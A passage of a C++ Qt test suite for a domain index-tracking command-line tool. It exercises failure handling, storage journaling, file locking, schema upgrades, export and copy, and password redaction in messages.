    QVERIFY2(run.err.contains(QStringLiteral("数据库中的设置 proxies 未生效").toUtf8()) &&
                 run.err.contains(why),
             run.err.constData());
    if (status == 0) {
        QCOMPARE(run.out.count('\n'), 1);
        return;
    }
    QVERIFY2(run.err.contains(QStringLiteral("没有可用的查询线路").toUtf8()), run.err.constData());
    QVERIFY(run.out.isEmpty());
    QCOMPARE(engine.homeVisits(), 0);
    // The same in the locale's language, as every other message.
    const Result english =
        cli({"run", "--store", f.path(), "--delay", "1"}, engine.proxy(), {}, "C");
    QCOMPARE(english.status, status);
    QVERIFY2(english.err.contains("no lane is left (talvexa-cli config)"), english.err.constData());
    QVERIFY2(!english.err.contains(QStringLiteral("（").toUtf8()) &&
                 !english.err.contains(QStringLiteral("查询线路").toUtf8()),
             english.err.constData());
}

void TestCli::runExitStatus_data()
{
    QTest::addColumn<QString>("mode");
    QTest::addColumn<int>("status");
    QTest::addColumn<int>("requests");
    QTest::addColumn<QByteArray>("missing");
    QTest::newRow("verification page stops the launches") << "verify" << 3 << 7 << QByteArray();
    QTest::newRow("dropped connection") << "reset" << 3 << 14 << QByteArray();
}

void TestCli::runExitStatus()
{
    QFETCH(QString, mode);
    QFETCH(int, status);
    QFETCH(int, requests);
    QFETCH(QByteArray, missing);
    LoopbackServer server([&mode](LoopbackServer::Connection &c) {
        if (mode == "verify")
            c.respond(todayPage::verification());
        else
            c.reset();
    });
    StoreFixture f;
    f.useClassicClient();
    for (const char *d : {"a.com", "bb.com", "ccc.com"})
        f.store->addDomain(QString::fromLatin1(d));
    const Result r =
        cli({"run", "--store", f.path(), "--delay", "1"}, "http://" + server.address());
    QCOMPARE(r.status, status);
    if (mode == "verify") {
        QCOMPARE(server.requests().size(), requests); // nothing after the first domain
        QVERIFY(r.err.contains("安全验证"));
        QVERIFY(r.out.startsWith("a.com\t"));
        QVERIFY(r.out.contains(QStringLiteral("总收录：被要求验证").toUtf8()));
    } else {
        QCOMPARE(r.out.count('\n'), 3);
        // Nothing obtained: no stand-in figure, date or flag, and why.
        QVERIFY2(r.out.split('\n')[0] ==
                     QStringLiteral("a.com\t—\t—\t—\t—\t—\t—\t—\t—\t总收录：查询失败；"
                                    "昨日收录：查询失败；一周收录：查询失败；一月收录：查询失败；"
                                    "一年收录：查询失败；百度外链：查询失败；快照日期：查询失败")
                         .toUtf8(),
                 r.out.constData());
    }
}

void TestCli::unopenableStoresAreLeftAlone_data()
{
    badstores::addRows();
}

void TestCli::unopenableStoresAreLeftAlone()
{
    QFETCH(QByteArray, content);
    QTemporaryDir dir;
    const QString path = dir.filePath("setting.dat");
    QVERIFY(badstores::place(path, content));
    const QByteArray before = digestOf(path);
    for (const QStringList &args :
         {QStringList{"run", "--store", path}, QStringList{"domains", "--store", path},
          QStringList{"export", "--store", path}}) {
        const Result r = cli(args);
        QCOMPARE(r.status, 1);
        QVERIFY2(r.err.contains(QStringLiteral("文件不完整").toUtf8()), r.err.constData());
        QVERIFY(r.err.contains(path.toUtf8()));
    }
    QCOMPARE(digestOf(path), before);
    QCOMPARE(QFile::exists(path), !content.isEmpty());
}

void TestCli::terminatedRunStoresWhatWasOut()
{
    // An engine that answers nothing for a long time.
    LoopbackServer server([](LoopbackServer::Connection &c) { c.stall(30s); });
    StoreFixture f;
    f.useClassicClient();
    for (const char *d : {"a.com", "bb.com", "ccc.com"})
        f.store->addDomain(QString::fromLatin1(d));
    QProcess process;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.remove("DISPLAY");
    env.insert("http_proxy", "http://" + server.address());
    env.remove("no_proxy");
    process.setProcessEnvironment(env);
    process.start(QStringLiteral(TALVEXA_CLI), {"run", "--store", f.path(), "--delay", "1"});
    QVERIFY(process.waitForStarted());
    QTRY_COMPARE_WITH_TIMEOUT(server.connections(), 7, 10000);
    ::kill(pid_t(process.processId()), SIGTERM);
    QVERIFY(process.waitForFinished(20000));
    QCOMPARE(process.exitCode(), 130);
    QCOMPARE(server.connections(), 7); // no launch after the signal
    const QList<HistoryRow> rows = f.store->dayHistory("a.com");
    QCOMPARE(rows.size(), 1); // what was out was counted, as failed, and stored
    QCOMPARE(int((*rows[0].answers)[0].outcome), int(AnswerOutcome::Failed));
    QVERIFY(process.readAllStandardOutput().startsWith(QStringLiteral("a.com\t—\t").toUtf8()));
}

void TestCli::rowsTheStoreRefusesWaitInAJournal_data()
{
    QTest::addColumn<bool>("journalWritable");
    QTest::newRow("journal kept") << true;
    QTest::newRow("journal cannot be written either") << false;
}

// A store that takes no row to the end of the run: the rows are not lost.
// They wait beside the store and go in, in order and with their outcomes,
// when it is next opened; or, when not even that can be written, their
// figures go to stdout. Nothing is told as stored that was not.
void TestCli::rowsTheStoreRefusesWaitInAJournal()
{
    QFETCH(bool, journalWritable);
    LoopbackServer server(classicEngine);
    StoreFixture f;
    f.useClassicClient();
    for (const char *d : {"a.com", "bb.com", "ccc.com"})
        f.store->addDomain(QString::fromLatin1(d));
    f.store.reset();
    {
        SqlDatabase db(f.path());
        db.setKey(FileStore::password());
        db.execute("create trigger refuse before insert on shoulu"
                   " begin select raise(abort, 'database or disk is full'); end");
    }
    const QString journal = f.path() + ".pending";
    if (!journalWritable)
        QVERIFY(QDir().mkdir(journal)); // a folder where the file would go
    const Result r =
        cli({"run", "--store", f.path(), "--delay", "1"}, "http://" + server.address());
    QCOMPARE(r.status, 1);
    QVERIFY2(r.err.contains(QStringLiteral("3 个域名中 0 个已存入（另有 3 个等待存入）").toUtf8()),
             r.err.constData());
    if (!journalWritable) {
        QVERIFY2(r.err.contains(QStringLiteral("也无法保存到").toUtf8()), r.err.constData());
        QCOMPARE(r.out.trimmed().split('\n').size(), 3); // the figures, in the log
        QVERIFY(r.out.startsWith("a.com\t1005\t"));
        return;
    }
    QVERIFY2(r.err.contains(journal.toUtf8()), r.err.constData());
    QVERIFY(r.out.isEmpty()); // nothing was stored, so nothing is told as stored
    struct stat kept = {};
    QCOMPARE(::stat(QFile::encodeName(journal).constData(), &kept), 0);
    QCOMPARE(int(kept.st_mode & 0777), 0600);

    // Still refused: the journal stays, whole.
    const Result again = cli({"domains", "--store", f.path()});
    QVERIFY2(again.err.contains(QStringLiteral("仍在").toUtf8()), again.err.constData());
    QVERIFY(QFile::exists(journal));
    {
        SqlDatabase db(f.path());
        db.setKey(FileStore::password());
        db.execute("drop trigger refuse");
    }
    const Result next = cli({"domains", "--store", f.path()});
    QCOMPARE(next.status, 0);
    QVERIFY2(next.err.contains(QStringLiteral("3 条查询结果写入数据库").toUtf8()),
             next.err.constData());
    QVERIFY(!QFile::exists(journal));
    FileStore store(f.path());
    qint64 lastId = 0;
    for (const char *d : {"a.com", "bb.com", "ccc.com"}) {
        const QList<HistoryRow> rows = store.dayHistory(QString::fromLatin1(d));
        QCOMPARE(rows.size(), 1);
        QVERIFY(rows[0].id > lastId); // in the order they completed
        lastId = rows[0].id;
        QCOMPARE(rows[0].result.total, 1000 + int(qstrlen(d)));
        QVERIFY(rows[0].answers.has_value());
        QCOMPARE((*rows[0].answers)[0].outcome, AnswerOutcome::Read);
    }
}

// A disk full to the end of the run: neither the store nor the journal
// beside it can take a row, so the figures go to stdout, into the log, and
// none is told as stored.
void TestCli::fullDiskLosesNoRow()
{
    QTemporaryDir dir;
    const QByteArray mountPoint = QFile::encodeName(dir.path());
    if (::geteuid() != 0 ||
        ::mount("tmpfs", mountPoint.constData(), "tmpfs", 0, "size=2m,mode=0700") != 0)
        QSKIP("a small disk of its own needs root (mount)");
    struct Unmount
    {
        QByteArray at;
        ~Unmount() { ::umount2(at.constData(), MNT_DETACH); }
    } unmount{mountPoint};
    const QString path = dir.filePath("setting.dat");
    FileStore::create(path);
    {
        FileStore store(path);
        store.setSetting("client", "classic");
        for (const char *d : {"a.com", "bb.com"})
            store.addDomain(QString::fromLatin1(d));
    }
    // The disk fills to its last byte once the run is under way, with the
    // store open.
    std::once_flag fill;
    const QString fillerPath = dir.filePath("filler");
    LoopbackServer server([&](LoopbackServer::Connection &c) {
        std::call_once(fill, [&fillerPath] {
            QFile filler(fillerPath);
            if (!filler.open(QIODevice::WriteOnly))
                return;
            const QByteArray block(4096, 'x');
            while (filler.write(block) == block.size() && filler.flush()) {
            }
        });
        classicEngine(c);
    });
    const Result r = cli({"run", "--store", path, "--delay", "1"}, "http://" + server.address());
    QCOMPARE(r.status, 1);
    QVERIFY2(r.err.contains(QStringLiteral("2 个域名中 0 个已存入（另有 2 个等待存入）").toUtf8()),
             r.err.constData());
    QVERIFY2(r.err.contains(QStringLiteral("也无法保存到").toUtf8()), r.err.constData());
    const QList<QByteArray> lines = r.out.trimmed().split('\n');
    QCOMPARE(lines.size(), 2);
    QVERIFY(lines[0].startsWith("a.com\t1005\t"));
    QVERIFY(lines[1].startsWith("bb.com\t1006\t"));
}

void TestCli::oneBatchPerStore_data()
{
    QTest::addColumn<QString>("via");
    QTest::newRow("the same path") << "same";
    QTest::newRow("a symbolic link") << "link";
    QTest::newRow("another folder and ..") << "dotdot";
    QTest::newRow("a hard link beside it") << "hard";
}

// Whatever name the second batch is given for the store, it is the same
// file and is refused.
void TestCli::oneBatchPerStore()
{
    QFETCH(QString, via);
    LoopbackServer server(classicEngine);
    StoreFixture f;
    f.useClassicClient();
    f.store->addDomain("a.com");
    QTemporaryDir elsewhere;
    QString path = f.path();
    if (via == u"link") {
        path = elsewhere.filePath("link.dat");
        QVERIFY(QFile::link(f.path(), path));
    } else if (via == u"dotdot") {
        path = f.dir.path() + "/../" + QFileInfo(f.dir.path()).fileName() + "/setting.dat";
    } else if (via == u"hard") {
        path = f.dir.filePath("a-hard-link.dat");
        QCOMPARE(
            ::link(QFile::encodeName(f.path()).constData(), QFile::encodeName(path).constData()),
            0);
    }
    BatchLock other(f.path()); // a batch of the window, say
    QVERIFY(other.tryLock());
    const Result refused = cli({"run", "--store", path}, "http://" + server.address());
    QCOMPARE(refused.status, 1);
    QVERIFY(refused.err.contains(QStringLiteral("另一个批量查询").toUtf8()));
    QCOMPARE(server.requests().size(), 0);
    other.unlock();
    const Result ran = cli({"run", "--store", path, "--delay", "1"}, "http://" + server.address());
    QCOMPARE(ran.status, 0);
    QVERIFY(other.tryLock()); // the run let go of the lock when it ended
}

// Two names of one file in a folder are one store: a connection open
// through one name (the window) and a run through the other write one log,
// and no committed row is lost when both have closed.
void TestCli::hardLinkedNamesKeepEveryRow()
{
    LoopbackServer server(classicEngine);
    StoreFixture f;
    f.useClassicClient();
    for (const char *d : {"a.com", "bb.com"})
        f.store->addDomain(QString::fromLatin1(d));
    f.store.reset();
    const QString hard = f.dir.filePath("hard.dat");
    QCOMPARE(::link(QFile::encodeName(f.path()).constData(), QFile::encodeName(hard).constData()),
             0);
    auto window = std::make_unique<FileStore>(f.path());
    QueryResult kept;
    kept.total = 77;
    window->appendRow("a.com", datetime::make(QDate(2026, 12, 1), QTime(9, 0)), kept);
    const Result ran = cli({"run", "--store", hard, "--delay", "1"}, "http://" + server.address());
    QCOMPARE(ran.status, 0);
    QCOMPARE(ran.out.trimmed().split('\n').size(), 2);
    // The run's row, seen through the other name: one log for both.
    QCOMPARE(window->rowsOf("a.com").size(), 2);
    QVERIFY(!QFile::exists(f.path() + "-wal") || !QFile::exists(hard + "-wal"));
    window->appendRow("bb.com", datetime::make(QDate(2026, 12, 1), QTime(9, 0)), kept);
    window.reset(); // closed last, as a window is
    FileStore again(f.path());
    QCOMPARE(again.rowsOf("a.com").size(), 2);
    QCOMPARE(again.rowsOf("bb.com").size(), 2);
}

// No program can find a name in another folder: the engine would keep a
// log beside each name and their pages would overwrite each other in the
// one file. Neither name is opened while that link is there.
void TestCli::hardLinkInAnotherFolderIsNotOpened()
{
    LoopbackServer server(classicEngine);
    StoreFixture f;
    f.useClassicClient();
    f.store->addDomain("a.com");
    QueryResult kept;
    kept.total = 77;
    f.store->appendRow("a.com", datetime::make(QDate(2026, 12, 1), QTime(9, 0)), kept);
    QTemporaryDir elsewhere;
    const QString hard = elsewhere.filePath("hard.dat");
    QCOMPARE(::link(QFile::encodeName(f.path()).constData(), QFile::encodeName(hard).constData()),
             0);
    for (const QString &name : {hard, f.path()}) {
        const Result refused = cli({"run", "--store", name}, "http://" + server.address());
        QCOMPARE(refused.status, 1);
        QVERIFY2(refused.err.contains(QStringLiteral("另有硬链接").toUtf8()),
                 refused.err.constData());
    }
    QCOMPARE(server.requests().size(), 0);
    QCOMPARE(f.store->rowsOf("a.com").size(), 1);
    QVERIFY(QFile::remove(hard));
    QCOMPARE(cli({"run", "--store", f.path(), "--delay", "1"}, "http://" + server.address()).status,
             0);
    QCOMPARE(f.store->rowsOf("a.com").size(), 2);
}

namespace {

QList<HistoryRow> everyRow(Store &store)
{
    QList<HistoryRow> rows;
    store.eachRow([&rows](const HistoryRow &row) { rows << row; });
    return rows;
}

} // namespace

// Everything a store keeps goes into an empty one, which then exports the
// same bytes; a store that keeps anything is not copied into.
void TestCli::copyMakesTheSameStore()
{
    StoreFixture f;
    for (const char *d : {"a.com", "B.com", "中文.com"})
        f.store->addDomain(QString::fromUtf8(d));
    AnswerRecords answers{};
    answers.fill(AnswerRecord{AnswerOutcome::Read, 200});
    answers[3] = {AnswerOutcome::Failed, 0, QStringLiteral("Connection timed out")};
    for (int day = 1; day <= 3; ++day) {
        QueryResult r;
        r.total = 100 * day;
        r.snapshotDate = datetime::make(QDate(2026, 1, day));
        const QDateTime at = datetime::make(QDate(2026, 1, day), QTime(9, 0));
        f.store->appendRow("a.com", at, r, answers);
        f.store->appendRow("b.com", at, r); // as written before outcomes were kept
        f.store->appendRow(QString::fromUtf8("中文.com"), at, r, answers);
    }
    f.store->appendRow("gone.com", datetime::make(QDate(2026, 1, 1), QTime(9, 0)), {});
    f.store->setSetting("delay", "3");
    f.store->prepareAlerts();
    AlertRecord alert;
    alert.shouluId = 1;
    alert.domain = "a.com";
    alert.rule = "drop";
    alert.detail = QString::fromUtf8("总收录下降");
    alert.created = datetime::make(QDate(2026, 1, 3), QTime(9, 0));
    QVERIFY(f.store->addAlert(alert));
    const std::int64_t sentId = f.store->newestAlertId();
    f.store->markAlertDelivered(sentId, "webhook", datetime::make(QDate(2026, 1, 3), QTime(9, 1)));
    f.store->markAlertSent(sentId, datetime::make(QDate(2026, 1, 3), QTime(9, 1)));
    alert.rule = "zero";
    QVERIFY(f.store->addAlert(alert));

    QTemporaryDir dir;
    const QString target = dir.filePath("copy.dat");
    const Result copied = cli({"copy", f.path(), target});
    QCOMPARE(copied.status, 0);
    QVERIFY2(copied.out.contains("已复制：3 个域名，10 行结果，1 项设置，2 条提醒。"),
             copied.out.constData());
    for (const QStringList &more :
         {QStringList{}, QStringList{"--domain", "a.com"}, QStringList{"--domain", "B.com"},
          QStringList{"--domain", "中文.com"}}) {
        const Result from = cli(QStringList{"export", "--store", f.path()} + more);
        const Result to = cli(QStringList{"export", "--store", target} + more);
        QCOMPARE(to.status, 0);
        QCOMPARE(to.out, from.out);
    }
    {
        FileStore copy(target);
        QCOMPARE(everyRow(copy), everyRow(*f.store));
        QCOMPARE(everyRow(copy).value(0).answers->at(3).detail,
                 QStringLiteral("Connection timed out"));
        QCOMPARE(copy.domains(), f.store->domains());
        QCOMPARE(copy.settings(), f.store->settings());
        const QList<AlertRecord> alerts = copy.alerts(0, {}, false);
        QCOMPARE(alerts.size(), 2);
        for (const AlertRecord &a : f.store->alerts(0, {}, false)) {
            const auto same =
                std::find_if(alerts.begin(), alerts.end(), [&a](const AlertRecord &b) {
                    return b.id == a.id && b.rule == a.rule && b.detail == a.detail &&
                           b.created == a.created && b.sent == a.sent && b.shouluId == a.shouluId;
                });
            QVERIFY2(same != alerts.end(), qPrintable(a.rule));
            QCOMPARE(copy.alertDeliveries(a.id), f.store->alertDeliveries(a.id));
        }
    }

    // Not into a store that keeps anything, not even a setting; it stays
    // as it was.
    const Result again = cli({"copy", f.path(), target});
    QCOMPARE(again.status, 1);
    QVERIFY2(again.err.contains("不是空数据库"), again.err.constData());
    QCOMPARE(everyRow(*FileStore::opener(target)()).size(), 10);
    const QString settingOnly = dir.filePath("setting-only.dat");
    FileStore::create(settingOnly);
    FileStore(settingOnly).setSetting("delay", "5");
    QCOMPARE(cli({"copy", f.path(), settingOnly}).status, 1);
    QVERIFY(everyRow(*FileStore::opener(settingOnly)()).isEmpty());
}

// A team store named by its address: refused until it has its tables,
// made once by init, filled by copy and by a run, read back by export and
// copied out again; no message shows a password.
void TestCli::teamStoreThroughTheCommandLine()
{
    TALVEXA_REQUIRE_POSTGRES();
    const PgSchema schema;
    const QString team = schema.address();
    const Result before = cli({"domains", "--store", team});
    QCOMPARE(before.status, 1);
    QVERIFY2(before.err.contains("无法打开团队数据库"), before.err.constData());
    const Result made = cli({"init", "--store", team});
    QCOMPARE(made.status, 0);
    QVERIFY2(made.out.contains(PgConnection::withoutPassword(team).toUtf8()), made.out.constData());
    QCOMPARE(cli({"init", "--store", team}).status, 1);

    StoreFixture f;
    f.useClassicClient();
    for (const char *d : {"a.com", "bb.com"})
        f.store->addDomain(QString::fromLatin1(d));
    QueryResult r;
    r.total = 42;
    f.store->appendRow("a.com", datetime::make(QDate(2026, 1, 1), QTime(9, 0)), r);
    QCOMPARE(cli({"copy", f.path(), team}).status, 0);
    // A run on the team store adds today's rows there, not in the file.
    LoopbackServer server(classicEngine);
    const Result run = cli({"run", "--store", team, "--delay", "1"}, "http://" + server.address());
    QCOMPARE(run.status, 0);
    QCOMPARE(f.store->rowsOf("a.com").size(), 1);
    QTemporaryDir dir;
    const QString back = dir.filePath("back.dat");
    QCOMPARE(cli({"copy", team, back}).status, 0);
    for (const QStringList &more : {QStringList{}, QStringList{"--domain", "a.com"}}) {
        const Result there = cli(QStringList{"export", "--store", team} + more);
        QCOMPARE(there.status, 0);
        QCOMPARE(cli(QStringList{"export", "--store", back} + more).out, there.out);
        // The header, then two domains, or a.com's two days.
        QCOMPARE(readCsv(there.out).size(), 3);
    }

    const QString wrong =
        pgWithParameter(pgWithParameter(pgTestAddress(), QStringLiteral("user=talvexa_pw")),
                        QStringLiteral("password=not-the-sekrit"));
    const Result refused = cli({"domains", "--store", wrong});
    QCOMPARE(refused.status, 1);
    QVERIFY(!refused.err.isEmpty());
    QVERIFY2(!refused.err.contains("not-the-sekrit"), refused.err.constData());
}

namespace {

// The version a store's tables are of, and the tables it has.
int versionOf(const StoreOfKind &s, const QString &kind)
{
    return s
        .query(kind == QLatin1String("file") ? "pragma user_version"
                                             : "select max(version) from schema_version")
        .value(0)
        .toInt();
}

QStringList tablesOf(const StoreOfKind &s, const QString &kind)
{
    return s.query(kind == QLatin1String("file")
                       ? "select name from sqlite_master where type = 'table' order by name"
                       : "select table_name || '.' || column_name || ' ' || data_type from"
                         " information_schema.columns where table_schema = current_schema()"
                         " order by 1");
}

} // namespace

// A store as the release before the pages left it. Reading a team store
// changes nothing of it and says it needs upgrading; the upgrade command
// upgrades it, once. A file (one user's) is upgraded when opened.
void TestCli::storeOfAnEarlierVersion()
{
    QFETCH(QString, kind);
    if (kind != QLatin1String("file"))
        TALVEXA_REQUIRE_POSTGRES();
    const bool file = kind == QLatin1String("file");
    StoreOfKind s(kind);
    s->addDomain("a.com");
    QueryResult r;
    r.total = 42;
    s->appendRow("a.com", datetime::make(QDate(2026, 1, 1), QTime(9, 0)), r);
    for (const char *table : {"page", "page_push", "page_day", "push_remain"})
        s.execute(QStringLiteral("drop table ") + QLatin1String(table));
    s.execute(file ? "pragma user_version = 0" : "update schema_version set version = 2");
    const QStringList before = tablesOf(s, kind);

    const Result exported = cli({"export", "--store", s.place()});
    QCOMPARE(exported.status, 0);
    QCOMPARE(readCsv(exported.out).value(1).value(3), QStringLiteral("42"));
    if (file) {
        QVERIFY2(!exported.err.contains("upgrade"), exported.err.constData());
        QCOMPARE(versionOf(s, kind), PgStore::SchemaVersion);
        QVERIFY(tablesOf(s, kind).contains("page"));
    } else {
        QVERIFY2(exported.err.contains("talvexa-cli upgrade --store"), exported.err.constData());
        QVERIFY2(exported.err.contains("第 2 版"), exported.err.constData());
        // The address as given (its "%3D" too), without a password.
        QVERIFY2(exported.err.contains(PgConnection::withoutPassword(s.place()).toUtf8()),
                 exported.err.constData());
        QCOMPARE(tablesOf(s, kind), before);
        QCOMPARE(versionOf(s, kind), 2);
    }

    const Result upgraded = cli({"upgrade", "--store", s.place()});
    QCOMPARE(upgraded.status, 0);
    QVERIFY2(upgraded.out.contains(file ? "是第 3 版" : "从第 2 版升级到第 3 版"),
             upgraded.out.constData());
    QVERIFY2(upgraded.out.contains(storeplace::shown(s.place()).toUtf8()),
             upgraded.out.constData());
    QCOMPARE(versionOf(s, kind), PgStore::SchemaVersion);
    QVERIFY(!tablesOf(s, kind).filter("page").isEmpty());
    const Result again = cli({"upgrade", "--store", s.place()});
    QCOMPARE(again.status, 0);
    QVERIFY2(again.out.contains(file ? "是第 3 版" : "已是第 3 版"), again.out.constData());
    const Result afterwards = cli({"export", "--store", s.place()});
    QCOMPARE(afterwards.out, exported.out);
    QVERIFY2(!afterwards.err.contains("upgrade"), afterwards.err.constData());
}

// A store written by a later version is refused by every command, in
// words that say what to do, and left as it was.
void TestCli::storeOfALaterVersionIsRefused()
{
    QFETCH(QString, kind);
    if (kind != QLatin1String("file"))
        TALVEXA_REQUIRE_POSTGRES();
    const bool file = kind == QLatin1String("file");
    StoreOfKind s(kind);
    s->addDomain("a.com");
    s.execute(file ? "pragma user_version = 4" : "insert into schema_version values (4)");
    const QStringList before = tablesOf(s, kind);
    for (const char *command : {"export", "domains", "upgrade"}) {
        const Result refused = cli({command, "--store", s.place()});
        QCOMPARE(refused.status, 1);
        QVERIFY2(refused.err.contains("第 4 版"), refused.err.constData());
        QVERIFY2(refused.err.contains("请改用新版本的程序"), refused.err.constData());
    }
    QCOMPARE(tablesOf(s, kind), before);
    QCOMPARE(versionOf(s, kind), 4);
}

void TestCli::teamStoreAddressShownWithoutPassword_data()
{
    secretaddresses::rows();
}

// Whatever form the address takes, the executable's words never show its
// password, in part or whole.
void TestCli::teamStoreAddressShownWithoutPassword()
{
    QFETCH(QString, address);
    const QTemporaryDir noServer;
    for (const char *command : {"domains", "export", "run"}) {
        const Result told = cli({command, "--store", address.arg(noServer.path())});
        QCOMPARE(told.status, 1);
        QVERIFY2(told.err.contains("无法打开团队数据库"), told.err.constData());
        for (const QByteArray &said : {told.out, told.err}) {
            QVERIFY2(!said.contains(secretaddresses::Secret), said.constData());
            QVERIFY2(!said.contains("WRONG"), said.constData());
        }
    }
}

// Two workers run on one team store at once: each domain of the list is
// asked by one of them and stored once; domains a worker that died had
// claimed go to the others once its lease is over; the batch's count is
// the whole batch's, and the worker that ends it says so.
void TestCli::workersShareOneBatch()
{
    TALVEXA_REQUIRE_POSTGRES();
    const PgSchema schema;
    const QString team = schema.address();
    PgStore::create(team);
    QStringList domains;
    for (int i = 1; i <= 6; ++i)
        domains << QStringLiteral("w%1.example.com").arg(i);
    {
        PgStore store(team);
        store.replaceDomains(domains);
        store.setSetting(QStringLiteral("client"), QStringLiteral("classic"));
    }
    LoopbackServer server(classicEngine);
    const QByteArray proxy = "http://" + server.address();
    // A worker that claimed two domains and died: its lease is over.
    {
        PgConnection db(team);
        PgBatch dead(db, QStringLiteral("dead:1"), std::chrono::seconds(0));
        QVERIFY(dead.join() > 0);
        QVERIFY(dead.claim());
        QVERIFY(dead.claim());
    }
    auto worker = [&] { return cli({"run", "--store", team, "--delay", "1"}, proxy); };
    std::future<Result> first = std::async(std::launch::async, worker);
    std::future<Result> second = std::async(std::launch::async, worker);
    const Result a = first.get();
    const Result b = second.get();
    QCOMPARE(a.status, 0);
    QCOMPARE(b.status, 0);
    QStringList printed;
    for (const Result *r : {&a, &b}) {
        for (const QByteArray &line : r->out.split('\n')) {
            if (!line.isEmpty())
                printed << QString::fromUtf8(line.split('\t').value(0));
        }
    }
    printed.sort();
    QCOMPARE(printed, domains);
    PgStore store(team);
    for (const QString &domain : domains)
        QCOMPARE(store.rowsOf(domain).size(), 1);
    const QByteArray told = a.err + b.err;
    QVERIFY2(told.contains("6 个域名中 6 个已完成"), told.constData());
    QCOMPARE(told.count("批次已结束"), 1);
}

void TestCli::initMakesAnEmptyStoreOnce()
{
    QTemporaryDir dir;
    const QString path = dir.filePath("new/folder/setting.dat");
    QCOMPARE(cli({"init", "--store", path}).status, 0);
    QCOMPARE(FileStore(path).domains(), QStringList());
    const QByteArray before = digestOf(path);
    QCOMPARE(cli({"init", "--store", path}).status, 1); // an existing file is refused
    QCOMPARE(digestOf(path), before);
}

void TestCli::domainList()
{
    StoreFixture f;
    f.store->addDomain("old.com");
    const Result set = cli({"domains", "--store", f.path(), "--set", "-"}, {},
                           "b.com\r\na.com\n\nB.COM\n  c.com \n中文.com\n");
    QCOMPARE(set.status, 0);
    // As the dialog saves it: order kept, cleaned, duplicates once, blank
    // lines left out, and what was left out said on stderr.
    QCOMPARE(f.store->domains(), (QStringList{"b.com", "a.com", "c.com", "中文.com"}));
    QCOMPARE(QString::fromUtf8(set.err),
             QStringLiteral("已整理 0 行，忽略 2 行：第 3 行：空行；第 4 行：与 b.com 重复\n"));
    QCOMPARE(cli({"domains", "--store", f.path(), "--add", "a.com", "d.com"}).status, 0);
    const Result list = cli({"domains", "--store", f.path()});
    QCOMPARE(list.status, 0);
    QCOMPARE(QString::fromUtf8(list.out), QStringLiteral("b.com\na.com\nc.com\n中文.com\nd.com\n"));

    // --strict refuses what it would have to clean; a line that is no
    // domain is always refused. The list stays as it was.
    const Result strict =
        cli({"domains", "--store", f.path(), "--strict", "--add", "E.com", "f.com"});
    QCOMPARE(strict.status, 2);
    QVERIFY2(strict.err.contains(QStringLiteral("第 1 行：E.com → e.com").toUtf8()),
             strict.err.constData());
    const Result refused =
        cli({"domains", "--store", f.path(), "--set", "-"}, {}, "g.com\nnot a domain\n");
    QCOMPARE(refused.status, 2);
    QVERIFY2(refused.err.contains(QStringLiteral("“not a domain” 不是域名").toUtf8()),
             refused.err.constData());
    QCOMPARE(f.store->domains(), (QStringList{"b.com", "a.com", "c.com", "中文.com", "d.com"}));
}

// Rows and list entries stored under names from before domains were
// cleaned: shown first, merged only with --apply, rows and all.
void TestCli::tidyMergesNamesStoredUncleaned()
{
    StoreFixture f;
    for (const char *d : {"www.example.com", "http://www.example.com/path", "WWW.EXAMPLE.ORG",
                          "www.example.org", "not a domain"})
        f.store->addDomain(QString::fromLatin1(d));
    addRow(*f.store, sampleRow("http://www.example.com/path", QDate(2026, 12, 1), 10));
    addRow(*f.store, sampleRow("http://www.example.com/path", QDate(2026, 12, 2), 20));
    addRow(*f.store, sampleRow("www.example.com", QDate(2026, 12, 3), 30));
    addRow(*f.store, sampleRow("WWW.EXAMPLE.ORG", QDate(2026, 12, 3), 40));
    const QList<QPair<QString, int>> before = f.store->storedNames();

    const Result preview = cli({"domains", "--store", f.path(), "--tidy"});
    QCOMPARE(preview.status, 0);
    QCOMPARE(QString::fromUtf8(preview.out),
             QStringLiteral("将合并 2 个名称：\n"
                            "  WWW.EXAMPLE.ORG → www.example.org（1 行）\n"
                            "  http://www.example.com/path → www.example.com（2 行）\n"
                            "无法整理（整理后仍不是域名，保持原样）：\n"
                            "  “not a domain”\n"));
    QVERIFY(preview.err.contains(QStringLiteral("--apply").toUtf8()));
    QCOMPARE(f.store->storedNames(), before); // nothing changed yet

    const Result applied = cli({"domains", "--store", f.path(), "--tidy", "--apply"});
    QCOMPARE(applied.status, 0);
    QCOMPARE(QString::fromUtf8(applied.err), QStringLiteral("已合并 2 个名称。\n"));
    QCOMPARE(f.store->domains(),
             (QStringList{"www.example.com", "www.example.org", "not a domain"}));
    const QList<HistoryRow> rows = f.store->rowsOf("www.example.com");
    QCOMPARE(rows.size(), 3);
    for (const HistoryRow &row : rows)
        QCOMPARE(row.domain, QStringLiteral("www.example.com"));
    QCOMPARE(f.store->rowsOf("www.example.org").value(0).domain, QStringLiteral("www.example.org"));
    // The overview's copies follow: one latest row a domain.
    QCOMPARE(f.store->latestRows().size(), 2);
    // Nothing left to merge.
    const Result again = cli({"domains", "--store", f.path(), "--tidy"});
    QVERIFY(again.out.startsWith(QStringLiteral("无法整理").toUtf8()));
}

// Every input of the shared table, added from the command line.
void TestCli::domainsAreCleaned_data()
{
    domaininputs::addRows();
}

void TestCli::domainsAreCleaned()
{
    QFETCH(QString, input);
    QFETCH(QString, status);
    QFETCH(QString, cleaned);
    StoreFixture f;
    const Result r = cli({"domains", "--store", f.path(), "--add", input});
    QCOMPARE(r.status, status == u"refused" ? 2 : 0);
    QCOMPARE(f.store->domains(), cleaned.isEmpty() ? QStringList() : QStringList{cleaned});
    // Only what was changed or left out is told.
    QCOMPARE(r.err.isEmpty(), status == u"kept");
}

// A store from before the copies the overview reads gets them on its first
// open, which takes a while for a long history: the user is told, once.
void TestCli::storePreparedOnceSaysSo()
{
    StoreFixture f;
    f.store->addDomain("a.com");
    for (int day = 1; day <= 60; ++day)
        f.store->appendRow("a.com", datetime::make(QDate(2024, 1, 1).addDays(day)), QueryResult());
    f.store.reset();
    {
        SqlDatabase db(f.path());
        db.setKey(FileStore::password());
        derivedrows::drop(db);
    }
    const QByteArray told = QStringLiteral("正在整理数据库").toUtf8();
    const Result first = cli({"domains", "--store", f.path()});
    QCOMPARE(first.status, 0);
    QCOMPARE(first.out, QByteArray("a.com\n"));
    QCOMPARE(first.err.count(told), 1);
    const Result second = cli({"domains", "--store", f.path()});
    QCOMPARE(second.status, 0);
    QVERIFY2(!second.err.contains(told), second.err.constData());
}

// The export has what the window shows: a figure a later attempt that day
// failed to get is the one obtained before.
void TestCli::exportKeepsFiguresALaterFailureHid()
{
    StoreFixture f;
    f.store->addDomain("x.com");
